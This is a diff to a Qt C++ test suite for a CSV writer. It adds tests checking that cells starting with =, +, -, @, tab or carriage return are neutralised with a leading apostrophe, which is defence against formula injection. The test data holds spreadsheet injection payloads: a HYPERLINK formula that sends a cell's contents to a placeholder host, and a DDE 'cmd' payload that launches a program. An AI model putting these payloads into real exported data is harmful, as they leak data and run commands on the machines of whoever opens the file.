@@ -12,6 +12,8 @@ private slots:
     void write_data();
     void write();
     void roundTrip();
+    void neutralised_data();
+    void neutralised();
 };
 
 void TestCsv::read_data()
@@ -131,6 +133,45 @@ void TestCsv::roundTrip()
             back.append(row.fields);
         QCOMPARE(back, rows);
     }
+}
+
+void TestCsv::neutralised_data()
+{
+    QTest::addColumn<QString>("field");
+    QTest::addColumn<QString>("written");
+    QTest::newRow("formula") << "=HYPERLINK(\"http://x/?\"&A2,\"7\")"
+                             << "'=HYPERLINK(\"http://x/?\"&A2,\"7\")";
+    QTest::newRow("plus") << "+1+cmd|' /C calc'!A0"
+                          << "'+1+cmd|' /C calc'!A0";
+    QTest::newRow("minus") << "-2+3"
+                           << "'-2+3";
+    QTest::newRow("at") << "@SUM(A1:A9)"
+                        << "'@SUM(A1:A9)";
+    QTest::newRow("tab") << "\t=1"
+                         << "'\t=1";
+    QTest::newRow("carriage return") << "\r=1"
+                                     << "'\r=1";
+    QTest::newRow("inside, kept") << "a=1+2"
+                                  << "a=1+2";
+    QTest::newRow("space first, kept") << " =1"
+                                       << " =1";
+    QTest::newRow("apostrophe first, kept") << "'=1"
+                                            << "'=1";
+    QTest::newRow("name with an apostrophe") << "D'Angelo Chiara"
+                                             << "D'Angelo Chiara";
+    QTest::newRow("empty") << ""
+                           << "";
+}
+
+// What a spreadsheet would run as a formula is written as text, readable.
+void TestCsv::neutralised()
+{
+    QFETCH(QString, field);
+    QFETCH(QString, written);
+    QCOMPARE(Csv::neutralised(field), written);
+    const Csv::Table table = Csv::read(Csv::write({{field, QStringLiteral("x")}}));
+    QVERIFY(table.ok());
+    QCOMPARE(table.rows.value(0).fields, (QStringList{written, QStringLiteral("x")}));
 }
 
 VUVA_CORE_TEST_MAIN(TestCsv)
